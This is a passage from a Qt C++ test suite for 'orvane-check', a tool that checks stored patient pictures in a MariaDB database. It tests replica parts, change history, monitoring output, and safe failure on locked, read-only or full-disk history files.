        QCOMPARE(samples.value(QStringLiteral("orvane_check_last_success_timestamp_seconds")), lastSuccess);
        QCOMPARE(filesIn(dir.path()), (QStringList{QStringLiteral("orvane-check.prom"), QStringLiteral("report.csv")}));
    }

    // --part K/N on the replicas of a replicated server: part 1/2 read from the primary and 2/2
    // from its replica hold every row of a single run once.
    void partsFromReplicas()
    {
        PrivateServer primary, replica;
        primary.setOptions({QStringLiteral("server_id=1"), QStringLiteral("log_bin=primary-bin"), QStringLiteral("binlog_format=ROW")});
        replica.setOptions({QStringLiteral("server_id=2"), QStringLiteral("read_only=ON")});
        primary.start();
        replica.start();
        primary.exec({QStringLiteral("CREATE USER 'repl'@'127.0.0.1' IDENTIFIED BY 'replica-pw'"),
                      QStringLiteral("GRANT REPLICATION SLAVE ON *.* TO 'repl'@'127.0.0.1'")});
        // From here on, everything on the primary reaches the replica.
        const QString start = primary.query(QStringLiteral("SELECT @@gtid_binlog_pos"))->text(0, 0);
        replica.exec({QStringLiteral("SET GLOBAL gtid_slave_pos = '%1'").arg(start),
                      QStringLiteral("CHANGE MASTER TO MASTER_HOST='127.0.0.1', MASTER_PORT=%1, MASTER_USER='repl', "
                                     "MASTER_PASSWORD='replica-pw', MASTER_USE_GTID=slave_pos").arg(primary.port()),
                      QStringLiteral("START SLAVE")});
        const QByteArray png = samples::solid(Qt::blue, 8, 8, "PNG");
        primary.exec({QStringLiteral("CREATE USER '%1'@'127.0.0.1' IDENTIFIED BY %2").arg(kUser, sqlText(kPassword)),
                      QStringLiteral("GRANT SELECT ON marvo.* TO '%1'@'127.0.0.1'").arg(kUser)});
        primary.exec(kPatientTables + QStringList{
                         QStringLiteral("CREATE TABLE template (image LONGBLOB)"),
                         QStringLiteral("INSERT INTO template VALUES (%1)").arg(hex(png)),
                         // Repeated keys, NULL pictures and a damaged one among them.
                         QStringLiteral("INSERT INTO patient_image SELECT LPAD(seq DIV 2, 9, '0'), CONCAT('p', seq, '.png'), "
                                        "IF(seq % 50 = 0, NULL, IF(seq = 77, LEFT((SELECT image FROM template), 30), (SELECT image FROM template))), "
                                        "8, 8, NULL FROM seq_1_to_700"),
                         QStringLiteral("INSERT INTO person_image (person_id, cid, image) SELECT seq, seq, (SELECT image FROM template) FROM seq_1_to_150")},
                     QStringLiteral("marvo"));
        const QString end = primary.query(QStringLiteral("SELECT @@gtid_binlog_pos"))->text(0, 0);
        QCOMPARE(replica.query(QStringLiteral("SELECT MASTER_GTID_WAIT('%1', 120)").arg(end))->text(0, 0), QStringLiteral("0"));
        QCOMPARE(replica.query(QStringLiteral("SELECT COUNT(*) FROM marvo.patient_image"))->text(0, 0), QStringLiteral("700"));

        auto rows = [](const Run &run) {
            QStringList r;
            for (const QStringList &record : run.records)
                r << record.mid(0, 4).join(QLatin1Char('|'));
            r.sort();
            return r;
        };
        const Run whole = check(connectTo(QStringLiteral("marvo"), primary.port()));
        const Run first = check(connectTo(QStringLiteral("marvo"), primary.port()) + QStringList{"--part", "1/2"});
        const Run second = check(connectTo(QStringLiteral("marvo"), replica.port()) + QStringList{"--part", "2/2"});
        for (const Run *run : {&whole, &first, &second}) {
            QVERIFY2(run->status == 1, run->err.constData());
            QVERIFY(!run->partial());
        }
        QCOMPARE(whole.records.size(), 850);
        QVERIFY(!first.records.isEmpty() && !second.records.isEmpty());
        QStringList both = rows(first) + rows(second);
        both.sort();
        QCOMPARE(both, rows(whole));
    }

    // A second run after pictures were rewritten, deleted, added and damaged marks exactly those
    // rows; twins (the same hn and image_name) are told apart by their content; --full decodes
    // every picture again and still compares.
    void historyMarksWhatChanged()
    {
        const QByteArray p1 = picture("jpeg", false, 1), p2 = picture("jpeg", false, 2), p3 = picture("jpeg", false, 3),
                         p4 = picture("jpeg", false, 4), p5 = picture("jpeg", false, 5), p6 = picture("jpeg", false, 6);
        const QByteArray rewritten = picture("jpeg", false, 12), twinRewritten = picture("jpeg", false, 16),
                         added = picture("jpeg", false, 9), cut = p4.left(p4.size() * 6 / 10);
        QVERIFY2(!independentlyFine(cut, false), "djpeg is to find the cut picture damaged");
        QVERIFY(independentlyFine(p4, false));
        // As the clinical system keeps it: no key at all.
        makeCheckDatabase(QStringLiteral("check_history"),
                          {schema::patientTable(),
                           QStringLiteral("CREATE TABLE patient_image (hn VARCHAR(9), image_name VARCHAR(150), image LONGBLOB, "
                                          "width INT, height INT, capture_date DATE)"),
                           schema::personImageTable(), patientRow("1", "a.jpg", p1, 480, 360), patientRow("2", "b.jpg", p2),
                           patientRow("3", "c.jpg", p3), patientRow("4", "d.jpg", p4), patientRow("5", "twin.jpg", p5),
                           patientRow("5", "twin.jpg", p5), patientRow("5", "twin.jpg", p6),
                           patientRow("6", "none.jpg", QByteArray()),
                           QStringLiteral("INSERT INTO person_image (person_id, cid, image) VALUES (7, 'x', %1)").arg(hex(p1))});
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral("history.sqlite"));

        // GIVEN a first run, which finds every row new
        Run run = check(withHistory(QStringLiteral("check_history"), file));
        QVERIFY2(run.status == 1, run.err.constData()); // the NULL picture
        QCOMPARE(run.header.last(), QStringLiteral("history"));
        QCOMPARE(run.rowsOf(QStringLiteral("patient")).size(), 8);
        for (const QStringList &r : run.records)
            QCOMPARE(r.last(), QStringLiteral("new"));
        QVERIFY2(run.err.contains("history: 8 new, 0 changed, 0 unchanged, 0 vanished, 0 verdicts changed, 7 pictures decoded"),
                 run.err.constData());
        QCOMPARE(QFileInfo(file).permissions() & (QFile::ReadGroup | QFile::ReadOther | QFile::WriteGroup | QFile::WriteOther),
                 QFile::Permissions());

        // WHEN one picture is rewritten, one deleted, one added, one damaged, one twin rewritten
        // and one stored size changed
        TestDb::get().exec(QStringLiteral("UPDATE check_history.patient_image SET image = %1 WHERE hn = '2'").arg(hex(rewritten)));
        TestDb::get().exec(QStringLiteral("DELETE FROM check_history.patient_image WHERE hn = '3'"));
        TestDb::get().exec(QStringLiteral("INSERT INTO check_history.patient_image VALUES ('9', 'new.jpg', %1, NULL, NULL, NULL)").arg(hex(added)));
        TestDb::get().exec(QStringLiteral("UPDATE check_history.patient_image SET image = %1 WHERE hn = '4'").arg(hex(cut)));
        TestDb::get().exec(QStringLiteral("UPDATE check_history.patient_image SET image = %1 WHERE hn = '5' AND image = %2")
                               .arg(hex(twinRewritten), hex(p6)));
        TestDb::get().exec(QStringLiteral("UPDATE check_history.patient_image SET width = 640 WHERE hn = '1'"));
        run = check(withHistory(QStringLiteral("check_history"), file));

        // THEN exactly those rows are marked, the vanished one last with its last verdict
        QVERIFY2(run.status == 1, run.err.constData());
        const QMap<QString, QStringList> marks = marksOf(run, QStringLiteral("patient"));
        QCOMPARE(marks, (QMap<QString, QStringList>{{"1/a.jpg", {"unchanged"}},
                                                    {"2/b.jpg", {"changed"}},
                                                    {"3/c.jpg", {"vanished"}},
                                                    {"4/d.jpg", {"changed"}},
                                                    {"5/twin.jpg", {"changed", "unchanged", "unchanged"}},
                                                    {"6/none.jpg", {"unchanged"}},
                                                    {"9/new.jpg", {"new"}}}));
        const QList<QStringList> patients = run.rowsOf(QStringLiteral("patient"));
        QCOMPARE(patients.last().mid(0, 4), (QStringList{"patient", "3", "c.jpg", "fine"}));
        QCOMPARE(patients.last()[10], QString::number(p3.size()));
        QCOMPARE(run.records.indexOf(patients.last()) + 1, run.records.indexOf(run.rowsOf(QStringLiteral("person")).first()));
        for (const QStringList &r : patients) {
            if (r[1] == QLatin1String("4")) {
                QCOMPARE(r[3], QStringLiteral("damaged"));
                QVERIFY2(r[4].startsWith(QStringLiteral("fine → damaged: ")), qPrintable(r[4]));
            } else if (r[1] == QLatin1String("1")) {
                // The same bytes, judged again against the stored size.
                QCOMPARE(r[3], QStringLiteral("stored size differs"));
                QVERIFY2(r[4].startsWith(QStringLiteral("fine → stored size differs: ")), qPrintable(r[4]));
            } else if (r[1] == QLatin1String("5") && r.last() == QLatin1String("changed")) {
                QCOMPARE(r[10], QString::number(twinRewritten.size()));
            } else if (r[1] != QLatin1String("6")) {
                QCOMPARE(r[3], QStringLiteral("fine"));
                QVERIFY2(!r[4].contains(QStringLiteral("→")), qPrintable(r[4]));
            }
        }
        QVERIFY2(run.err.contains("patient: 8 rows: 5 fine, 1 NULL, 0 empty, 0 not a picture, 1 damaged, 0 too large to "
                                  "check, 0 too slow to check, 1 stored size differs; history: 1 new, 3 changed, 4 unchanged, "
                                  "1 vanished, 2 verdicts changed, 4 pictures decoded;"),
                 run.err.constData());
        QVERIFY2(run.err.contains("person: 1 rows: 1 fine, 0 NULL, 0 empty, 0 not a picture, 0 damaged, 0 too large to "
                                  "check, 0 too slow to check, 0 stored size differs; history: 0 new, 0 changed, 1 unchanged, "
                                  "0 vanished, 0 verdicts changed, 0 pictures decoded;"),
                 run.err.constData());
        const QList<QVariantList> counts = historyQuery(
            file, QStringLiteral("SELECT r.mode, r.ended IS NOT NULL, l.rows, l.decoded, l.new, l.changed, l.unchanged, l.vanished, "
                                 "l.verdicts_changed FROM runs r JOIN run_lists l ON l.run = r.id WHERE l.list = 'patient' ORDER BY r.id"));
        QCOMPARE(counts.size(), 2);
        QCOMPARE(counts[1], (QVariantList{"incremental", 1, 8, 4, 1, 3, 4, 1, 2}));

        // A run with nothing changed reads no picture; --full decodes each one again, and both
        // find every row unchanged.
        for (const bool full : {false, true}) {
            run = check(withHistory(QStringLiteral("check_history"), file, full ? QStringList{"--full"} : QStringList()));
            QVERIFY2(run.status == 1, run.err.constData());
            for (const QStringList &r : run.records)
                QCOMPARE(r.last(), QStringLiteral("unchanged"));
            QCOMPARE(run.rowsOf(QStringLiteral("patient")).size(), 8);
            QVERIFY2(run.err.contains(QByteArray("history: 0 new, 0 changed, 8 unchanged, 0 vanished, 0 verdicts changed, ")
                                      + (full ? "7" : "0") + " pictures decoded;"),
                     run.err.constData());
        }
        QCOMPARE(historyQuery(file, QStringLiteral("SELECT mode FROM runs ORDER BY id")).last(), QVariantList{"full"});
        // The digest the server made is the picture's own.
        QCOMPARE(historyQuery(file, QStringLiteral("SELECT digest, length FROM pictures WHERE key = '2'")).first(),
                 (QVariantList{QString::fromLatin1(QCryptographicHash::hash(rewritten, QCryptographicHash::Sha1).toHex()),
                               rewritten.size()}));
        QCOMPARE(historyQuery(file, QStringLiteral("SELECT COUNT(*) FROM pictures WHERE list = 'patient'")).first(), QVariantList{8});
    }

    // The marks reach the monitoring line and the metrics: a picture rewritten raises a warning
    // on its own, one turned damaged and one gone show as such beside the verdicts' state.
    void historyInMonitoring()
    {
        const QByteArray a = picture("jpeg", false, 21), b = picture("jpeg", false, 22), c = picture("jpeg", false, 23);
        makeCheckDatabase(QStringLiteral("check_hist_monitor"),
                          kPatientTables + QStringList{patientRow("1", "a.jpg", a), patientRow("2", "b.jpg", b), patientRow("3", "c.jpg", c)});
        QTemporaryDir dir;
        const QString history = dir.filePath(QStringLiteral("h.sqlite")), metrics = dir.filePath(QStringLiteral("m.prom")),
                      report = dir.filePath(QStringLiteral("r.csv"));
        const QStringList arguments = withHistory(QStringLiteral("check_hist_monitor"), history,
                                                  {QStringLiteral("--nagios"), QStringLiteral("--metrics"), metrics});
        Run run = check(arguments, kPassword, report);
        QVERIFY2(run.status == 0, run.out.constData());
        QVERIFY2(run.out.startsWith("ORVANE-CHECK OK - 3 pictures, no problem |"), run.out.constData());
        QVERIFY2(run.out.contains(" history_new=3 "), run.out.constData());

        struct Step
        {
            QStringList statements;
            int status;
            QStringList said, perf;
        };
        const QByteArray cut = b.left(b.size() / 2);
        QVERIFY(!independentlyFine(cut, false));
        const Step steps[] = {
            {{QStringLiteral("UPDATE check_hist_monitor.patient_image SET image = %1 WHERE hn = '1'").arg(hex(c))},
             1,
             {"WARNING - 3 pictures, no problem; 1 picture changed since the last check |"},
             {"history_changed=1", "history_unchanged=2", "history_vanished=0", "history_verdicts_changed=0", "history_decoded=1"}},
            {{QStringLiteral("UPDATE check_hist_monitor.patient_image SET image = %1 WHERE hn = '2'").arg(hex(cut)),
              QStringLiteral("DELETE FROM check_hist_monitor.patient_image WHERE hn = '3'")},
             2,
             {"CRITICAL - 1 of 2 pictures are problems: 1 damaged; 1 picture changed since the last check; 1 picture "
              "vanished since the last check; 1 verdict changed since the last check |"},
             {"history_changed=1", "history_unchanged=1", "history_vanished=1", "history_verdicts_changed=1"}},
        };
        for (const Step &step : steps) {
            for (const QString &sql : step.statements)
                TestDb::get().exec(sql);
            run = check(arguments, kPassword, report);
            QVERIFY2(run.status == step.status, run.out.constData());
            for (const QString &s : step.said)
                QVERIFY2(run.out.contains(s.toUtf8()), run.out.constData());
            const QString metricsText = QString::fromUtf8(readFile(metrics));
            for (const QString &p : step.perf) {
                QVERIFY2(run.out.contains((QLatin1Char(' ') + p).toUtf8()), qPrintable(p + QStringLiteral(" in ") + QString::fromUtf8(run.out)));
                const QString sample = QStringLiteral("orvane_check_") + QString(p).replace(QLatin1Char('='), QLatin1Char(' '));
                QVERIFY2(metricsText.contains(QLatin1Char('\n') + sample + QLatin1Char('\n')), qPrintable(sample));
            }
        }
        // The report of the last step says the same.
        const QStringList damaged = run.rowsOf(QStringLiteral("patient")).value(1);
        QCOMPARE(damaged.mid(1, 3), (QStringList{"2", "b.jpg", "damaged"}));
        QVERIFY2(damaged.value(4).startsWith(QStringLiteral("fine → damaged: ")), qPrintable(damaged.value(4)));
        QCOMPARE(damaged.last(), QStringLiteral("changed"));
        QCOMPARE(run.rowsOf(QStringLiteral("patient")).value(2).mid(1, 4), (QStringList{"3", "c.jpg", "fine", ""}));
        QCOMPARE(run.rowsOf(QStringLiteral("patient")).value(2).last(), QStringLiteral("vanished"));
    }

    // Whatever is wrong with the history or the run, it is said, the status is 2 and the file
    // stays as it was, byte for byte; a history the run would have made is not left behind.
    void historyBadInputLeavesItAsItWas_data()
    {
        QTest::addColumn<QString>("damage");
        QTest::addColumn<QString>("message");
        QTest::newRow("another database") << "database" << "keeps the pictures of the database \"check_hist_bad\", not of \"check_hist_other\"";
        QTest::newRow("newer schema") << "schema" << "written by a newer orvane-check (its schema is version 99";
        QTest::newRow("locked") << "lock" << "is in use by another program";
        QTest::newRow("read-only file") << "readonly" << "cannot be written (read-only)";
        QTest::newRow("read-only folder") << "readonlyfolder" << "is read-only";
        QTest::newRow("not SQLite") << "garbage" << "is not an orvane-check history";
        QTest::newRow("another program's SQLite") << "foreign" << "an SQLite database of something else";
        QTest::newRow("other parts") << "parts" << "it keeps the whole lists; leave --part out";
        QTest::newRow("full disk") << "full" << "cannot write the history";
        QTest::newRow("report on a full disk") << "report" << "cannot write the report";
        QTest::newRow("server refuses") << "password" << "Access denied";
        QTest::newRow("new file, server refuses") << "newfile" << "Access denied";
    }
    void historyBadInputLeavesItAsItWas()
    {
        QFETCH(QString, damage);
        QFETCH(QString, message);
        const QByteArray jpeg = picture("jpeg");
        static bool made = false;
        if (!made) {
            makeCheckDatabase(QStringLiteral("check_hist_bad"),
                              kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg), patientRow("2", "b.jpg", jpeg)});
            makeCheckDatabase(QStringLiteral("check_hist_other"), kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg)});
            made = true;
        }
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral("h.sqlite"));
        if (damage != QLatin1String("newfile")) {
            const Run first = check(withHistory(QStringLiteral("check_hist_bad"), file));
            QVERIFY2(first.status == 0 || first.status == 1, first.err.constData());
            // Something for the next run to change, were it allowed to.
            static int added = 0;
            TestDb::get().exec(QStringLiteral("INSERT INTO check_hist_bad.patient_image VALUES ('3', 'c%1.jpg', NULL, NULL, NULL, NULL)")
                                   .arg(++added));
        }
        QString database = QStringLiteral("check_hist_bad");
        QStringList extra;
        std::optional<QString> password = kPassword;
        QString wrapper;
        const auto peek = [&](const QString &sql) {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("damage"));
            db.setDatabaseName(file);
            QVERIFY(db.open());
            QSqlQuery q(db);
            QVERIFY2(q.exec(sql), qPrintable(q.lastError().text()));
        };
        std::unique_ptr<QProcess> holder;
        if (damage == QLatin1String("database")) {
            database = QStringLiteral("check_hist_other");
        } else if (damage == QLatin1String("schema")) {
            peek(QStringLiteral("PRAGMA user_version = 99"));
            QSqlDatabase::removeDatabase(QStringLiteral("damage"));
        } else if (damage == QLatin1String("lock")) {
            // Another program in the middle of its own transaction on the file, until told to end.
            holder = std::make_unique<QProcess>();
            holder->start(QStringLiteral("python3"),
                          {QStringLiteral("-c"), QStringLiteral("import sqlite3, sys\n"
                                                                "c = sqlite3.connect(sys.argv[1], isolation_level=None)\n"
                                                                "c.execute('BEGIN IMMEDIATE')\n"
                                                                "c.execute('UPDATE runs SET ended = ended')\n"
                                                                "print('locked', flush=True)\n"
                                                                "sys.stdin.read()\n"
                                                                "c.execute('ROLLBACK')\n"),
                           file});
            QVERIFY(holder->waitForStarted());
            QByteArray said;
            QTRY_VERIFY_WITH_TIMEOUT((said += holder->readAllStandardOutput()).contains("locked") || holder->state() != QProcess::Running,
                                     60000);
            QVERIFY2(holder->state() == QProcess::Running, holder->readAllStandardError().constData());
        } else if (damage == QLatin1String("readonly")) {
            QFile::setPermissions(file, QFile::ReadOwner | QFile::ReadUser);
        } else if (damage == QLatin1String("readonlyfolder")) {
            QFile::setPermissions(dir.path(), QFile::ReadOwner | QFile::ExeOwner | QFile::ReadUser | QFile::ExeUser);
        } else if (damage == QLatin1String("garbage")) {
            QFile f(file);
            QVERIFY(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
            f.write(samples::randomBytes(8192, 3));
        } else if (damage == QLatin1String("foreign")) {
            QFile::remove(file);
            peek(QStringLiteral("CREATE TABLE notes (text TEXT)"));
            QSqlDatabase::removeDatabase(QStringLiteral("damage"));
        } else if (damage == QLatin1String("parts")) {
            extra = QStringList{QStringLiteral("--part"), QStringLiteral("1/2")};
        } else if (damage == QLatin1String("report")) {
            extra = QStringList{QStringLiteral("--report"), QStringLiteral("/dev/full")};
        } else if (damage == QLatin1String("full")) {
            // The file may not grow, as on a full disk.
            wrapper = QStringLiteral("prlimit");
        } else {
            password = kPassword + QStringLiteral("x");
        }
        const QByteArray before = readFile(file);
        const bool existed = QFile::exists(file);
        Run run;
        if (wrapper.isEmpty()) {
            run = check(withHistory(database, file, extra), password);
        } else {
            QProcess p;
            p.setProcessEnvironment(environment(password));
            // A write past the limit fails with EFBIG, as at the end of a disk, once SIGXFSZ is ignored.
            p.start(QStringLiteral("sh"), QStringList{QStringLiteral("-c"), QStringLiteral("trap '' XFSZ; exec prlimit --fsize=2048 \"$@\""),
                                                     QStringLiteral("sh"), checkerPath()}
                                              + withHistory(database, file, extra));
            QVERIFY(p.waitForStarted());
            finishRun(p, run, {});
        }
        QFile::setPermissions(dir.path(), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        if (holder) {
            holder->closeWriteChannel();
            QVERIFY(holder->waitForFinished(60000));
            QCOMPARE(holder->exitCode(), 0);
        }
        QVERIFY2(run.status == 2, run.err.constData());
        QVERIFY2(run.err.contains(message.toUtf8()), run.err.constData());
        if (damage != QLatin1String("password") && damage != QLatin1String("newfile") && damage != QLatin1String("report"))
            QVERIFY2(run.err.contains(file.toUtf8()), "the message names the history file");
        QCOMPARE(QFile::exists(file), existed);
        QVERIFY2(readFile(file) == before, "the history changed");
        QVERIFY2(!QFile::exists(file + QStringLiteral("-journal")), "a journal was left behind");
    }

    // A verdict that speaks of the run's limits, not of the bytes, is tried again by the next
    // run: a picture too large under one memory limit is decoded under a larger one.
    void historyChecksAgainWhatCouldNotBeChecked()
    {
        makeCheckDatabase(QStringLiteral("check_hist_again"),
                          kPatientTables + QStringList{
                              QStringLiteral("CREATE TABLE template (image LONGBLOB)"),
                              // About 6 MB: more than a picture may take under 48M, little under the default.
                              QStringLiteral("INSERT INTO template VALUES (%1)")
                                  .arg(hex(samples::paddedJpeg(largeJpeg(), 6 * 1024 * 1024 + 200 * 1024, 6))),
                              QStringLiteral("INSERT INTO patient_image SELECT '1', 'big.jpg', image, NULL, NULL, NULL FROM template")});
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral("h.sqlite"));
        struct Step
        {
            QStringList extra;
            QString verdict, reason, mark;
            QByteArray decoded;
        };
        const Step steps[] = {{{"--memory-limit", "48M"}, "too large to check", "", "new", "0 pictures decoded"},
                              {{}, "fine", "too large to check → fine", "unchanged", "1 pictures decoded"},
                              {{}, "fine", "", "unchanged", "0 pictures decoded"}};
        for (const Step &step : steps) {
            const Run run = check(withHistory(QStringLiteral("check_hist_again"), file, step.extra));
            QVERIFY2(run.status == (step.verdict == QLatin1String("fine") ? 0 : 1), run.err.constData());
            const QStringList row = run.rowsOf(QStringLiteral("patient")).value(0);
            QCOMPARE(row.value(3), step.verdict);
            if (step.reason.isEmpty())
                QVERIFY2(!row.value(4).contains(QStringLiteral("→")), qPrintable(row.value(4)));
            else
                QCOMPARE(row.value(4), step.reason);
            QCOMPARE(row.last(), step.mark);
            QVERIFY2(run.err.contains(step.decoded), run.err.constData());
        }
    }

    // A run that fails at its end, after the history dropped rows in an earlier run and has
    // written into the file's room, still leaves every byte as it was: the disk fills as the
    // file must grow.
    void historyFailingAtTheEndLeavesItAsItWas()
    {
        const QByteArray jpeg = samples::solid(Qt::green, 8, 8, "JPEG");
        makeCheckDatabase(QStringLiteral("check_hist_end"),
                          kPatientTables + QStringList{
                              QStringLiteral("CREATE TABLE template (image LONGBLOB)"),
                              QStringLiteral("INSERT INTO template VALUES (%1)").arg(hex(jpeg)),
                              QStringLiteral("INSERT INTO patient_image SELECT LPAD(seq, 9, '0'), CONCAT('p', seq, '.jpg'), %1, "
                                             "NULL, NULL, NULL FROM seq_1_to_600").arg(kNumberedPicture)});
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral("h.sqlite"));
        const QStringList arguments = withHistory(QStringLiteral("check_hist_end"), file);
        Run run = check(arguments);
        QVERIFY2(run.status == 0, run.err.constData());
        // Rows gone: the history drops them, and keeps the room they took.
        TestDb::get().exec(QStringLiteral("DELETE FROM check_hist_end.patient_image WHERE hn > '000000200'"));
        run = check(arguments);
        QVERIFY2(run.status == 0 && run.err.contains("400 vanished"), run.err.constData());
        TestDb::get().exec(QStringLiteral("INSERT INTO check_hist_end.patient_image SELECT LPAD(seq, 9, '0'), CONCAT('n', seq, '.jpg'), %1, "
                                          "NULL, NULL, NULL FROM seq_1000_to_4000")
                               .arg(QString(kNumberedPicture).replace(QStringLiteral("FROM template"), QStringLiteral("FROM check_hist_end.template"))));
        const QByteArray before = readFile(file);
        QProcess p;
        p.setProcessEnvironment(environment(kPassword));
        p.start(QStringLiteral("sh"), QStringList{QStringLiteral("-c"), QStringLiteral("trap '' XFSZ; exec prlimit --fsize=%1 \"$@\"").arg(before.size()),
                                                 QStringLiteral("sh"), checkerPath()}
                                          + arguments);
        QVERIFY(p.waitForStarted());
        finishRun(p, run, {});
        QVERIFY2(run.status == 2, run.err.constData());
        QVERIFY2(run.err.contains("cannot keep the history") && run.err.contains(file.toUtf8()), run.err.constData());
        QVERIFY2(readFile(file) == before, "the history changed");
        QVERIFY(!QFile::exists(file + QStringLiteral("-journal")));
        // And the next run, with room, finds it as the second left it.
        run = check(arguments);
        QVERIFY2(run.status == 0 && run.err.contains("history: 3001 new, 0 changed, 200 unchanged, 0 vanished"), run.err.constData());
    }

    // Parts keep their rows in one file, each row with its part: a run of one part marks as
    // vanished only that part's rows, and the parts together still hold the whole list.
    void historyKeepsEveryPart()
    {
        const QByteArray png = samples::solid(Qt::blue, 8, 8, "PNG");
        QStringList statements = kPatientTables;
        for (int i = 1; i <= 40; ++i)
            statements << patientRow(QString::number(i), QStringLiteral("p%1.png").arg(i), png);
        makeCheckDatabase(QStringLiteral("check_hist_parts"), statements);
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral("h.sqlite"));
        auto part = [&](int k) {
            return check(withHistory(QStringLiteral("check_hist_parts"), file, {QStringLiteral("--part"), QStringLiteral("%1/2").arg(k)}));
        };
        qsizetype seen = 0;
        for (int k = 1; k <= 2; ++k) {
            const Run run = part(k);
            QVERIFY2(run.status == 0, run.err.constData());
            seen += run.rowsOf(QStringLiteral("patient")).size();
        }
        QCOMPARE(seen, 40);
        QCOMPARE(historyQuery(file, QStringLiteral("SELECT COUNT(*) FROM pictures WHERE list = 'patient'")).first(), QVariantList{40});
        // Which part each key is in, as the server says.
        const QList<QVariantList> parts = historyQuery(file, QStringLiteral("SELECT key, part FROM pictures WHERE list = 'patient'"));
        QMap<QString, int> partOf;
        for (const QVariantList &r : parts)
            partOf[r[0].toString()] = r[1].toInt();
        QVERIFY2(partOf.values().contains(1) && partOf.values().contains(2), "the parts are meant to share the rows");
        TestDb::get().exec(QStringLiteral("DELETE FROM check_hist_parts.patient_image WHERE hn IN ('7', '8', '9')"));
        QStringList vanished;
        for (int k = 1; k <= 2; ++k) {
            const Run run = part(k);
            QVERIFY2(run.status == 0, run.err.constData());
            for (const QStringList &r : run.rowsOf(QStringLiteral("patient"))) {
                if (r.last() == QLatin1String("vanished")) {
                    QCOMPARE(partOf.value(r[1]), k);
                    vanished << r[1];
                } else {
                    QCOMPARE(r.last(), QStringLiteral("unchanged"));
                }
            }
        }
        vanished.sort();
        QCOMPARE(vanished, (QStringList{"7", "8", "9"}));
        // The whole lists against a history of parts would find half of it vanished.
        const QByteArray before = readFile(file);
        const Run whole = check(withHistory(QStringLiteral("check_hist_parts"), file));
        QCOMPARE(whole.status, 2);
        QVERIFY2(whole.err.contains("cannot be used for a check of the whole lists: it keeps the lists in 2 parts; give --part K/2"),
                 whole.err.constData());
        QVERIFY(readFile(file) == before);
    }

    // An unchanged table of 2,000 pictures of 200 KB: the server sends next to none of their
    // bytes (its own count, on a server of the test's own); --full sends them all again.
    void historyReadsOnlyWhatChanged()
    {
        PrivateServer server;
        server.start();
        const QByteArray jpeg = largeJpeg();
        constexpr int kRows = 2000;
        server.exec({QStringLiteral("CREATE USER '%1'@'127.0.0.1' IDENTIFIED BY %2").arg(kUser, sqlText(kPassword)),
                     QStringLiteral("GRANT SELECT ON marvo.* TO '%1'@'127.0.0.1'").arg(kUser)});
        // Each picture its own: the template with the row's number in a comment.
        server.exec(kPatientTables + QStringList{
                        QStringLiteral("CREATE TABLE template (image LONGBLOB)"),
                        QStringLiteral("INSERT INTO template VALUES (%1)").arg(hex(jpeg)),
                        QStringLiteral("INSERT INTO patient_image SELECT LPAD(seq, 9, '0'), CONCAT('p', seq, '.jpg'), %1, 640, 480, "
                                       "NULL FROM seq_1_to_%2").arg(kNumberedPicture).arg(kRows)},
                    QStringLiteral("marvo"));
        const qint64 pictureBytes = qint64(kRows) * (jpeg.size() + 13);
        auto bytesSent = [&] {
            return server.query(QStringLiteral("SHOW GLOBAL STATUS LIKE 'Bytes_sent'"))->value(0, 1).toLongLong();
        };
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral("h.sqlite"));
        const QStringList arguments = connectTo(QStringLiteral("marvo"), server.port()) + QStringList{"--history", file};
        qint64 sent[3] = {};
        for (int i = 0; i < 3; ++i) {
            const qint64 before = bytesSent();
            const Run run = check(i == 2 ? arguments + QStringList{"--full"} : arguments);
            sent[i] = bytesSent() - before;
            QVERIFY2(run.status == 0, run.err.constData());
            QCOMPARE(run.rowsOf(QStringLiteral("patient")).size(), kRows);
            const QByteArray marks = i == 0 ? "history: 2000 new, 0 changed, 0 unchanged" : "history: 0 new, 0 changed, 2000 unchanged";
            QVERIFY2(run.err.contains(marks), run.err.constData());
            QVERIFY2(run.err.contains(i == 1 ? "0 pictures decoded" : "2000 pictures decoded"), run.err.constData());
        }
        qInfo("server sent %lld bytes for the first run, %lld (%.3f %% of the %lld picture bytes) for the unchanged "
              "incremental run, %lld for --full",
              sent[0], sent[1], 100.0 * double(sent[1]) / double(pictureBytes), pictureBytes, sent[2]);
        QVERIFY2(sent[1] <= pictureBytes / 50, qPrintable(QStringLiteral("%1 bytes sent").arg(sent[1])));
        QVERIFY(sent[0] >= pictureBytes);
        QVERIFY(sent[2] >= pictureBytes);
    }

    void helpVersionAndNoWidgets()
    {
        Run run = check({QStringLiteral("--version")});
        QCOMPARE(run.status, 0);
        QVERIFY(QRegularExpression(QStringLiteral("^orvane-check \\d+\\.\\d+")).match(QString::fromUtf8(run.out)).hasMatch());
        QProcess help;
        help.start(checkerPath(), {QStringLiteral("--help")});
        QVERIFY(help.waitForFinished());
        QCOMPARE(help.exitCode(), 0);
        const QByteArray text = help.readAllStandardOutput();
        for (const char *option : {"--server", "--port", "--database", "--user", "--dsn", "--password-file", "--report",
                                   "--part", "--memory-limit", "--history", "--full", "ORVANE_PASSWORD"})
            QVERIFY2(text.contains(option), option);
        // Headless: the program does not load the widgets library.
        QProcess ldd;
        ldd.start(QStringLiteral("ldd"), {checkerPath()});
        QVERIFY(ldd.waitForFinished());
        const QByteArray libraries = ldd.readAllStandardOutput();
        QVERIFY(libraries.contains("libQt6Core"));
        QVERIFY2(!libraries.contains("libQt6Widgets"), libraries.constData());
    }
};

QTEST_GUILESS_MAIN(TestChecker)
#include "tst_checker.moc"
